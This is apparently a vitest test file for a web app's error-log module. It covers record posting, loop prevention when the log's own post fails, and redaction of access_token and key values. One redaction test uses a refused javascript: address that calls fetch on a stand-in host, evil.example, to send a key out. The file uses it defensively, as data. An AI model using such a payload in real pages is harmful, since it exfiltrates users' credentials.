/*
 * Checks what the error log posts to the back end and, as much, when it stays silent. Each test
 * sets up the page globals the log reads and replaces `fetch`, then causes a failure by a direct
 * `logException` call, a failed request or a dispatched window event. The record travels through
 * the real reporting and HTTP code to the mocked `fetch`, where `posted` reads it back. Since
 * reporting returns no promise, a test has to wait with `settle` before it looks. The
 * failed-request hook outlives a single test, so it is installed where needed and removed after
 * each one.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { getJson, getText, postJson, setFailedRequestHook } from '../../platform/http';
import { installFakeXhr, movePageTo, onlyRequest } from '../../platform/xhr-fake';
import { getOnLoadDocumentError, installGlobalErrorReporter, logException } from './error-log';

/**
 * Both globals are optional so that a test can `delete` them, and `unknown` so that it can assign
 * just the part the log reads.
 */
type Win = Window & { MainMenuItem?: unknown; endpoints?: unknown };

const GUID = '6f1c2f0e-5b0d-4c1e-9d7a-1a2b3c4d5e6f';
/**
 * Replaced before each test, so calls and answers do not carry over. `boundedFetch` looks it up at
 * call time and so uses the current one.
 */
let fetchMock: ReturnType<typeof vi.fn<typeof fetch>>;

// A log that reports the failure of its own post posts again at once, without
// a timer in between, so the loop would starve the test's own time limit. The
// fake stops answering after this many requests: such a fault fails on the
// count of posts instead of running on.
const MAX_REQUESTS = 20;

/**
 * Requests over the limit are not handed to `fetchMock`, so its call count stops at 20. They get a
 * promise that never settles, because a rejection would be one more failure to report and would
 * keep the loop going.
 */
function boundedFetch(...args: Parameters<typeof fetch>): Promise<Response> {
  if (fetchMock.mock.calls.length >= MAX_REQUESTS) return new Promise(() => undefined);
  return fetchMock(...args);
}

/**
 * A `Response` body can be read only once. Tests where several requests may be answered therefore
 * build a new one per call through `mockImplementation`.
 */
function answer(status: number, body: string, statusText = ''): Response {
  return new Response(body, { status, statusText });
}

/** The error records posted so far, parsed. */
function posted(): unknown[] {
  // Calls are recorded whatever their answer, so a log post that failed counts here too. Requests
  // to other addresses are filtered out before parsing, as a GET has no JSON body to parse.
  return fetchMock.mock.calls
    .filter(([url]) => String(url).includes('SystemTableZOVErrorLog'))
    .map(([, init]) => JSON.parse((init as RequestInit).body as string));
}

beforeEach(() => {
  // `logException` files a record under the first menu item's GUID and sends nothing without such
  // an item.
  (window as Win).MainMenuItem = [{ Id: 1, Subscription_GUID: GUID }];
  // The trailing slash matters: the log appends its resource name directly to this base.
  (window as Win).endpoints = { baseurlforWekWebApiServices: 'https://api.example/api/' };
  // By default each request succeeds with a body that is valid JSON. A test that overrides one
  // answer with a `Once` variant therefore still gets a working log post afterwards.
  fetchMock = vi.fn<typeof fetch>(async () => answer(200, '1'));
  vi.stubGlobal('fetch', boundedFetch);
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});

afterEach(() => {
  delete (window as Win).MainMenuItem;
  delete (window as Win).endpoints;
  // The hook is state of the HTTP module, not of a test. Left in place, it would add records to
  // later tests that do not expect any.
  setFailedRequestHook(null);
  vi.unstubAllGlobals();
});

/**
 * A zero timeout fires only after the promise callbacks already queued have run, which gives a
 * post started without being awaited the time to go out and be answered.
 */
const settle = () => new Promise((done) => setTimeout(done, 0));

describe('logException', () => {
  it('posts the error record with its fields in order', async () => {
    logException('Text Content', 'getTextContentModuleData', 'boom');
    await settle();
    const [url, init] = fetchMock.mock.calls[0]!;
    expect(url).toBe('https://api.example/api/SystemTableZOVErrorLog');
    expect((init as RequestInit).headers).toEqual({ 'Content-Type': 'application/json;charset=utf-8' });
    // The body is compared as text, because comparing parsed objects would not notice a changed
    // field order.
    expect((init as RequestInit).body).toBe(
      `{"ModuleName":"Text Content","MethodeName":"getTextContentModuleData","ErrorMessage":"boom","ErrorSource":"WebApp","Subscription_GUID":"${GUID}"}`,
    );
    expect(console.log).toHaveBeenCalledWith('Error Logged');
  });

  // Both cases leave `logException` without a first item, so it returns before it builds a record.
  it.each([
    ['before the menu items load', () => delete (window as Win).MainMenuItem],
    ['with an empty item list', () => ((window as Win).MainMenuItem = [])],
  ])('sends nothing %s', async (_name, prepare) => {
    prepare();
    expect(() => logException('Main Menu', 'Init', 'x')).not.toThrow();
    await settle();
    expect(fetchMock).not.toHaveBeenCalled();
  });

  it.each<[string, () => Response]>([
    ['a server error', () => answer(500, 'down', 'Internal Server Error')],
    ['not found', () => answer(404, 'Not Found', 'Not Found')],
    ['an answer that is not JSON', () => answer(200, '<html>maintenance</html>', 'OK')],
  ])('posts once and reports nothing when its own post meets %s', { timeout: 2000 }, async (_case, failure) => {
    // With the hook installed, the failing log post is itself offered for reporting. Without it no
    // loop could arise and the test would prove nothing.
    getOnLoadDocumentError();
    fetchMock.mockImplementation(async () => failure());
    logException('Main Menu', 'Init', 'x');
    // Several turns give a repeated post time to show up; a single one might end before the second
    // request is made.
    for (let turn = 0; turn < 5; turn += 1) await settle();
    expect(posted()).toHaveLength(1);
    // `posted` counts log posts only; this also rules out requests to any other address.
    expect(fetchMock).toHaveBeenCalledTimes(1);
    expect(console.log).not.toHaveBeenCalledWith('Error Logged');
  });
});

describe('the failed-request hook', () => {
  beforeEach(() => getOnLoadDocumentError());

  it('reports a 404 once as "Ajax Error" with "status text : status : body"', async () => {
    // Only this first request fails. The log post that follows gets the default 200.
    fetchMock.mockResolvedValueOnce(answer(404, 'Not Found body', 'Not Found'));
    await expect(getJson('https://api.example/api/AppContentTextContentModules/7')).rejects.toThrow();
    await settle();
    expect(posted()).toEqual([
      {
        ModuleName: 'Ajax Error',
        MethodeName: 'https://api.example/api/AppContentTextContentModules/7',
        ErrorMessage: 'Not Found : 404 : Not Found body',
        ErrorSource: 'WebApp',
        Subscription_GUID: GUID,
      },
    ]);
  });

  it('stays silent for a request that never reached a server', async () => {
    // A rejected `fetch` has no status or body to put in a record, and the hook returns early for
    // a failure that did not reach a server.
    fetchMock.mockRejectedValueOnce(new TypeError('Failed to fetch'));
    await expect(getJson('https://api.example/api/WebCheck')).rejects.toThrow();
    await settle();
    expect(posted()).toEqual([]);
  });

  describe('for the installed app\'s own files', () => {
    let movePageBack: () => void;

    beforeEach(() => {
      // On a `file:` page `getText` reads through XMLHttpRequest, which the fake answers, while
      // the log post still goes through `fetch`. `movePageTo` hands back the function that
      // restores the address.
      movePageBack = movePageTo('file:///data/app/www/index.html');
      installFakeXhr();
    });

    afterEach(() => movePageBack());

    it('stays silent for a file the web view refuses to read', async () => {
      const loading = getText('styles/dizUze_MainMenu.css');
      onlyRequest().end('error');
      await expect(loading).rejects.toThrow();
      await settle();
      expect(posted()).toEqual([]);
    });

    it('reports a file answered with 404 like any other', async () => {
      const loading = getText('styles/zovModule_News5.css');
      onlyRequest().answer('no such file', 404, 'Not Found');
      await expect(loading).rejects.toThrow();
      await settle();
      // The address is recorded as the caller passed it, still relative and not resolved against
      // the `file:` page.
      expect(posted()).toMatchObject([
        { ModuleName: 'Ajax Error', MethodeName: 'styles/zovModule_News5.css', ErrorMessage: 'Not Found : 404 : no such file' },
      ]);
    });
  });

  it('reports a failure of its own log post nowhere', async () => {
    fetchMock.mockResolvedValue(answer(500, 'down', 'Internal Server Error'));
    await expect(postJson('https://api.example/api/SystemTableZOVErrorLog', {})).rejects.toThrow();
    await settle();
    // The one record is the post made by the test itself; a second would be the log reporting its
    // own failure.
    expect(posted()).toHaveLength(1);
  });

  it('posts the report of a failed request once, and not again when that post fails too', { timeout: 2000 }, async () => {
    fetchMock.mockImplementation(async () => answer(503, 'busy', 'Service Unavailable'));
    await expect(getJson('https://api.example/api/AppContentTextContentModules/7')).rejects.toThrow();
    for (let turn = 0; turn < 5; turn += 1) await settle();
    expect(posted()).toEqual([expect.objectContaining({ ModuleName: 'Ajax Error', ErrorMessage: 'Service Unavailable : 503 : busy' })]);
    // Two requests in total: the failed GET and the single report about it, which is answered with
    // 503 as well.
    expect(fetchMock).toHaveBeenCalledTimes(2);
  });

  it('leaves out the values of the outside services\' credentials', async () => {
    fetchMock.mockResolvedValueOnce(answer(400, '{}', 'Bad Request'));
    await expect(getJson('https://graph.example/v2/feed?access_token=SECRET1&limit=5&key=SECRET2')).rejects.toThrow();
    await settle();
    const [record] = posted() as [{ MethodeName: string }];
    // Only the values go. The parameter names and the unrelated `limit=5` stay, so the address can
    // still be recognised.
    expect(record.MethodeName).toBe('https://graph.example/v2/feed?access_token=&limit=5&key=');
  });
});

// The page opened with the outside services' credentials, as a frame or a link may open it.
const PAGE = 'https://app.example/index.html';
const BOTH = `${PAGE}?access_token=SECRET-T&key=SECRET-K`;
/**
 * The fragment checks that a value ends at `#`: `key=SECRET-K#main-layout` has to become
 * `key=#main-layout`.
 */
const ONE = `${PAGE}?lang=de&key=SECRET-K#main-layout`;
/**
 * `monkey` and `keyboard` contain "key" without being that parameter, so this address must come
 * through unchanged.
 */
const NEITHER = `${PAGE}?lang=de&monkey=1&keyboard=2`;

/**
 * Returns a function because the case table is built before any `beforeEach` has run. A bare
 * `EventTarget` takes the place of the window, so listeners do not pile up on the real one from
 * test to test.
 */
function uncaught(filename: string, message = 'x is not defined'): () => void {
  return () => {
    const target = new EventTarget() as unknown as Window;
    installGlobalErrorReporter(target);
    target.dispatchEvent(new ErrorEvent('error', { message, filename, lineno: 7 }));
  };
}

function rejected(stackAddress: string): () => void {
  return () => {
    const target = new EventTarget() as unknown as Window;
    installGlobalErrorReporter(target);
    const reason = new Error('no token');
    // The stack is written by hand to give a known frame. In `:17:5` the reporter takes 17 as the
    // line and drops the column 5.
    reason.stack = `Error: no token\n    at open (${stackAddress}:17:5)`;
    const event = new Event('unhandledrejection') as PromiseRejectionEvent;
    // A plain `Event` has no `reason`, so it is defined on the instance, where the listener reads
    // it.
    Object.defineProperty(event, 'reason', { value: reason });
    target.dispatchEvent(event);
  };
}

function failedRequest(url: string, body = 'denied'): () => Promise<void> {
  return async () => {
    getOnLoadDocumentError();
    // The 403 applies to the request under test only, so the log post after it succeeds and
    // exactly one record results.
    fetchMock.mockResolvedValueOnce(answer(403, body, 'Forbidden'));
    await expect(getJson(url)).rejects.toThrow();
  };
}

describe('every reported text leaves out the values of access_token and key', () => {
  it.each<[string, () => unknown, Partial<Record<'MethodeName' | 'ErrorMessage', string>>]>([
    ['an uncaught error on the page opened with both', uncaught(BOTH), { ErrorMessage: `Error: x is not defined URL: ${PAGE}?access_token=&key= Line Number 7` }],
    ['an uncaught error on the page opened with one', uncaught(ONE), { ErrorMessage: `Error: x is not defined URL: ${PAGE}?lang=de&key=#main-layout Line Number 7` }],
    ['an uncaught error on the page opened with neither', uncaught(NEITHER), { ErrorMessage: `Error: x is not defined URL: ${NEITHER} Line Number 7` }],
    [
      'an uncaught error whose message quotes the page address',
      uncaught(`${PAGE}`, `cannot read "${BOTH}"`),
      { ErrorMessage: `Error: cannot read "${PAGE}?access_token=&key=" URL: ${PAGE} Line Number 7` },
    ],
    ['a rejection nothing handled, from the page opened with both', rejected(BOTH), { ErrorMessage: `Error: no token URL: ${PAGE}?access_token=&key= Line Number 17` }],
    [
      'the website screen\'s refused address',
      () => logException('WebSite', 'loadContentWebSiteModulesCallBack', 'refused address javascript:fetch("//evil.example/?key=SECRET-K")'),
      { ErrorMessage: 'refused address javascript:fetch("//evil.example/?key=")' },
    ],
    [
      'a refused route with a web address',
      () => logException('SystemApp', 'PopulateModuleInitOnBack', 'Route not followed (x): #RssFeedWebsiteView-layout?Id=1&ViewId=109&DetailViewID=https://y.example/a?b=1&ACCESS_TOKEN=SECRET-T'),
      { ErrorMessage: 'Route not followed (x): #RssFeedWebsiteView-layout?Id=1&ViewId=109&DetailViewID=https://y.example/a?b=1&ACCESS_TOKEN=' },
    ],
    [
      'a failed request with both, and a body that echoes the address in markup',
      failedRequest('https://graph.example/v2/feed?access_token=SECRET-T&limit=5&key=SECRET-K', '<a href="https://graph.example/v2/feed?limit=5&amp;key=SECRET-K">retry</a>'),
      {
        MethodeName: 'https://graph.example/v2/feed?access_token=&limit=5&key=',
        ErrorMessage: 'Forbidden : 403 : <a href="https://graph.example/v2/feed?limit=5&amp;key=">retry</a>',
      },
    ],
    [
      'a failed request whose address carries another, percent-encoded',
      failedRequest('https://maps.example/js?key=SECRET-K&next=https%3A%2F%2Fy.example%2F%3Faccess_token%3DSECRET-T%26b%3D2'),
      { MethodeName: 'https://maps.example/js?key=&next=https%3A%2F%2Fy.example%2F%3Faccess_token%3D%26b%3D2' },
    ],
    [
      'a token handed back in a fragment',
      () => logException('Facebook', 'getFacebookFeed', 'login came back to https://app.example/cb#access_token=SECRET-T&expires_in=60'),
      { ErrorMessage: 'login came back to https://app.example/cb#access_token=&expires_in=60' },
    ],
  ])('%s', async (_name, report, expected) => {
    // Some reports return a promise and others nothing; `await` accepts both.
    await report();
    await settle();
    const records = posted();
    expect(records).toHaveLength(1);
    expect(records[0]).toMatchObject(expected);
    // The expected values cover only the fields a case names. This searches the whole record, so a
    // secret left in any other field fails too.
    expect(JSON.stringify(records)).not.toMatch(/SECRET/);
  });
});

describe('uncaught errors', () => {
  it.each([
    [
      'an error event',
      () => new ErrorEvent('error', { message: 'x is not defined', filename: 'https://app.example/assets/main.js', lineno: 42 }),
      'Error: x is not defined URL: https://app.example/assets/main.js Line Number 42',
    ],
    [
      'a rejected promise that nothing handles',
      () => {
        const reason = new Error('no token');
        // The frame's address and line are the only source of the URL and the 17 in the expected
        // message, since a rejection event has no `filename` or `lineno`.
        reason.stack = 'Error: no token\n    at open (https://app.example/assets/main.js:17:5)';
        const event = new Event('unhandledrejection') as PromiseRejectionEvent;
        Object.defineProperty(event, 'reason', { value: reason });
        return event;
      },
      'Error: no token URL: https://app.example/assets/main.js Line Number 17',
    ],
  ])('reports %s as "Globel Error"', async (_name, makeEvent, message) => {
    const target = new EventTarget() as unknown as Window;
    installGlobalErrorReporter(target);
    target.dispatchEvent(makeEvent());
    await settle();
    // `toEqual` on the whole list also fails on an extra field or a second record. "Globel Error"
    // is the spelling the log sends.
    expect(posted()).toEqual([
      { ModuleName: 'Globel Error', MethodeName: 'Globel Error', ErrorMessage: message, ErrorSource: 'WebApp', Subscription_GUID: GUID },
    ]);
  });
});
